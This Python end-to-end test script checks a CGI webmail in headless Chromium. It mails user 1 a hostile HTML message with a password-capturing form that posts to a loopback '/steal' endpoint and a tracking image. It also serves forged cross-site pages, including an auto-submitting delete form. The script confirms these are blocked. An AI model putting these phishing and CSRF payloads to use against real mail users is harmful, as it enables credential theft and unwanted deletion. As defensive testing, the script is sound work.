"""The browser scenario of the end-to-end tests, run with the others of ../scenarios.py.

Usage (run.sh does this): scenario.py PROGRAM[,PROGRAM...] [NAME...]
Registers `web_mail_in_browser` after the scenarios of scenarios.py and runs them all, so that
its line and the closing "N passed, M failed" line come out like the others'.

The scenario puts two messages into user 1's mailbox: an HTML mail that tries to plant a form
and a tracking picture of another site, and a message with an attachment sent with zenmar
through postfix. It starts that other site (a small HTTP server on loopback that records every
request), lets webmail.mjs walk the web pages in headless chromium (login form, listing, the
HTML mail, attachment download, reply with an uploaded file, delete, log out, then a fresh
login and forged requests from the other site), and then checks with Python's own POP3 client
that the reply reached user 2 with the uploaded file intact and that the forged deletes left
the mailbox as it was.
"""

import email
import email.message
import email.policy
import http.server
import json
import os
import re
import shutil
import signal
import smtplib
import subprocess
import sys
import threading

HERE = os.path.dirname(os.path.abspath(__file__))
sys.path.insert(0, os.path.dirname(HERE))

import scenarios  # noqa: E402
from e2e_support import (Failure, check, header_value, mailbox_messages,  # noqa: E402
                         run_zenmar, wait_for_messages)

CHROMIUM = "/usr/bin/chromium"
SCRIPT = os.path.join(HERE, "webmail.mjs")
ARTIFACTS = os.path.join(os.path.dirname(HERE), "artifacts")
BROWSER_RUN_TIMEOUT = 240   # seconds; webmail.mjs ends itself after 180
STOP_GRACE = 15             # seconds between SIGTERM and SIGKILL of a browser run that hangs


def run_browser(settings, cwd):
    """(exit status, output) of webmail.mjs; a run that hangs is stopped, its browser closed."""
    node = shutil.which("node")
    check(node is not None, "node is not installed (bash tests/e2e/browser/install.sh)")
    env = dict(os.environ, NO_COLOR="1", PLAYWRIGHT_SKIP_BROWSER_DOWNLOAD="1")
    env.pop("FORCE_COLOR", None)
    proc = subprocess.Popen([node, SCRIPT], cwd=cwd, env=env, stdin=subprocess.PIPE,
                            stdout=subprocess.PIPE, stderr=subprocess.STDOUT)
    try:
        output, _ = proc.communicate(json.dumps(settings).encode(), timeout=BROWSER_RUN_TIMEOUT)
    except subprocess.TimeoutExpired:
        # SIGTERM lets the script close chromium itself; SIGKILL only if even that hangs.
        proc.send_signal(signal.SIGTERM)
        try:
            output, _ = proc.communicate(timeout=STOP_GRACE)
        except subprocess.TimeoutExpired:
            proc.kill()
            output, _ = proc.communicate()
        output = (output or b"") + f"\n(stopped after {BROWSER_RUN_TIMEOUT}s)".encode()
    return proc.returncode, output.decode("utf-8", "replace")


class OtherSite:
    """Another web site on loopback (its own port, so another origin): it serves the pages that
    forge requests to the web mail and records every request it gets, those for the pictures
    and forms an HTML mail points to included."""

    def __init__(self, pages):
        site = self

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                site.answer(self)

            def do_POST(self):
                site.answer(self)

            def log_message(self, *args):
                pass

        self.pages, self.requests = pages, []
        self.lock = threading.Lock()
        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.origin = f"http://127.0.0.1:{self.server.server_address[1]}"
        self.thread = threading.Thread(target=self.server.serve_forever, daemon=True)

    def answer(self, handler):
        with self.lock:
            self.requests.append(f"{handler.command} {handler.path}")
        page = self.pages.get(handler.path)
        body = (page or "no such page").encode()
        handler.send_response(200 if page else 404)
        handler.send_header("Content-Type", "text/html")
        handler.send_header("Content-Length", str(len(body)))
        handler.end_headers()
        handler.wfile.write(body)

    def seen(self):
        with self.lock:
            return list(self.requests)

    def __enter__(self):
        self.thread.start()
        return self

    def __exit__(self, *exc):
        self.server.shutdown()
        self.server.server_close()


def forged_pages(web_origin):
    """The other site's pages: a link to the delete of message 1, and a form that posts that
    delete by itself as soon as the page is open (neither can know the session's token)."""
    program = f"{web_origin}/cgi-bin/zenmar.exe?-cgi:-host:127.0.0.1"
    link = (f'<html><body><a id=forged href="{program}&-msg:1&-rm&-br&-html">'
            "See your prize</a></body></html>")
    form = (f'<html><body><form id=forged method=post action="{program}&-post&-msg:1&-rm&-br'
            '&-html"><input type=hidden name=zenmar_verbose value=on></form>'
            "<script>document.getElementById('forged').submit()</script></body></html>")
    return {"/forged-link.html": link, "/forged-form.html": form}


def hostile_html(token, other_origin):
    """An HTML mail with an unclosed form of another site (it would swallow the buttons that
    follow it on the page) with a password field, and a picture that tells its site when the
    mail was read."""
    return (f"<html><body><p>Figures of the quarter {token}</p>\n"
            f'<form action="{other_origin}/steal" method=post>\n'
            "<p>Confirm your password: <input type=password name=stolen_password>\n"
            '<input type=submit value="Confirm">\n'
            f'<p><img src="{other_origin}/track.gif" alt="Logo"> Regards\n'
            "</body></html>\n")


def mail_html_to(cfg, subject, html):
    """Delivers an HTML mail through postfix with Python's own SMTP client."""
    message = email.message.EmailMessage()
    message["From"] = "figures@zenmar.test"
    message["To"] = cfg.address(cfg.user1)
    message["Subject"] = subject
    message.set_content(html, subtype="html")
    with smtplib.SMTP("127.0.0.1", cfg.smtp_port, timeout=30) as smtp:
        smtp.send_message(message)


def message_parts(message):
    """(parsed message, decoded text of its unnamed text parts, {file name: decoded bytes})."""
    parsed = email.message_from_bytes(message, policy=email.policy.compat32)
    text, files = b"", {}
    for part in parsed.walk():
        if part.is_multipart():
            continue
        name = part.get_filename()
        if name:
            files[name] = part.get_payload(decode=True)
        elif part.get_content_type() == "text/plain":
            text += part.get_payload(decode=True) or b""
    return parsed, text, files


def write_file(work, name, data):
    path = os.path.join(work, name)
    with open(path, "wb") as f:
        f.write(data)
    return path


def fill_mailbox(cfg, work, html_subject, html, subject, body_line, chart):
    """Message 1: the HTML mail; message 2: a text with the attachment garden.bin."""
    mail_html_to(cfg, html_subject, html)
    check(wait_for_messages(cfg, cfg.user1, cfg.pass1, 1) == 1, "the HTML mail did not arrive")
    write_file(work, "garden.bin", chart)
    sent = run_zenmar(cfg, ["-host:127.0.0.1", f"-port:{cfg.smtp_port}",
                            f"-from:{cfg.address(cfg.user2)}", f"-to:{cfg.address(cfg.user1)}",
                            f"-s:{subject}", f"-msg:{body_line}\nSecond line.\n",
                            "-a:garden.bin"], work)
    check(sent.code == 0, f"send exit code {sent.code}", sent.output)
    check(wait_for_messages(cfg, cfg.user1, cfg.pass1, 2) == 2, "the message did not arrive")


def check_reply(cfg, subject, reply_line, upload):
    check(wait_for_messages(cfg, cfg.user2, cfg.pass2, 1) == 1, "the reply did not reach user 2")
    reply = mailbox_messages(cfg, cfg.user2, cfg.pass2)[0]
    # The site's zenmar.txt sends through the submission port, after STARTTLS and the mailbox
    # login: postfix says so in its Received line.
    head = re.sub(rb"\n[ \t]+", b" ", reply.split(b"\n\n", 1)[0])
    check(re.search(rb"\(using TLSv1\.[23] with cipher ", head),
          f"the web face's reply came without TLS: {head[:800]!r}")
    check(f"(Authenticated sender: {cfg.user1})".encode() in head,
          f"the web face's reply came without the mailbox login: {head[:800]!r}")
    parsed, text, files = message_parts(reply)
    check(parsed["Subject"] == f"RE: {subject}", f"reply subject {parsed['Subject']!r}")
    check(cfg.address(cfg.user1) in (parsed["From"] or ""), f"reply sender {parsed['From']!r}")
    check(reply_line.encode() in text, f"the reply lacks its text: {text[:600]!r}")
    check("answer-data.bin" in files, f"the reply's attachments: {sorted(files)}")
    got = files["answer-data.bin"]
    check(got == upload, f"the uploaded file came back as {len(got or b'')} bytes, "
          f"{len(upload)} were uploaded")


def web_mail_in_browser(cfg, work):
    """Chromium logs in with the login form, reads an HTML mail with its form and tracking
    picture taken out, downloads an attachment, replies with an uploaded file, deletes and logs
    out; a fresh login's cookie then does not let another site delete by link or by form."""
    check(os.access(CHROMIUM, os.X_OK), f"{CHROMIUM} is missing (bash tests/e2e/browser/install.sh)")
    check(os.path.isfile(os.path.join(HERE, "node_modules", "playwright-core", "package.json")),
          "tests/e2e/browser/node_modules is missing (bash tests/e2e/browser/install.sh)")
    scenarios.fresh_mailboxes(cfg)
    web_origin = f"http://127.0.0.1:{cfg.http_port}"
    with OtherSite(forged_pages(web_origin)) as other:
        html_subject = f"Quarter figures {scenarios.TOKEN}"
        subject = f"Browser visit {scenarios.TOKEN}"
        body_line = "Pictures of the garden are attached."
        chart = bytes(range(256)) * 8 + os.urandom(2500) + b"\r\n.\r\n\x00end"
        upload = b"\x89ZM\r\n\x1a\n" + os.urandom(1800) + bytes(range(255, -1, -1)) + b"\n.\n"
        fill_mailbox(cfg, work, html_subject, hostile_html(scenarios.TOKEN, other.origin),
                     subject, body_line, chart)

        reply_line = f"Thanks, the reply of {scenarios.TOKEN}."
        build = os.path.basename(os.path.dirname(cfg.zenmar))
        settings = {
            "baseUrl": web_origin,
            "entryPath": "/cgi-bin/zenmar.exe?-cgi:-host:127.0.0.1&-html&-br",
            "user": cfg.user1, "password": cfg.pass1,
            "htmlSubject": html_subject, "htmlLine": f"Figures of the quarter {scenarios.TOKEN}",
            "blockedImage": "[image blocked: Logo]",
            "subject": subject, "bodyLine": body_line,
            "attachmentName": "garden.bin",
            "attachmentFile": os.path.join(work, "garden.bin"),
            "replyTo": cfg.address(cfg.user2), "replyLine": reply_line,
            "uploadFile": write_file(work, "answer-data.bin", upload),
            "otherOrigin": other.origin,
            "artifactsDir": os.path.join(ARTIFACTS, build),
        }
        status, output = run_browser(settings, work)
        os.makedirs(settings["artifactsDir"], exist_ok=True)
        with open(os.path.join(settings["artifactsDir"], "webmail.log"), "w") as f:
            f.write(output)
        if status != 0:
            raise Failure(f"the browser run failed (exit status {status})\n--- webmail.mjs ---\n"
                          + output.rstrip("\n"))
        seen = other.seen()

    # The mail's picture was never fetched, its form never posted; the forged pages were open.
    pages = ["/forged-link.html", "/forged-form.html"]
    paths = [request.split(" ", 1)[1] for request in seen]
    check(all(p in pages + ["/favicon.ico"] for p in paths) and all(p in paths for p in pages),
          f"the other site got the requests {seen}")
    left = [header_value(m, "Subject") for m in mailbox_messages(cfg, cfg.user1, cfg.pass1)]
    check(left == [html_subject], f"user 1's mailbox holds {left}, expected the HTML mail only")
    check_reply(cfg, subject, reply_line, upload)


if __name__ == "__main__":
    scenarios.scenario(web_mail_in_browser)
    sys.exit(scenarios.main())
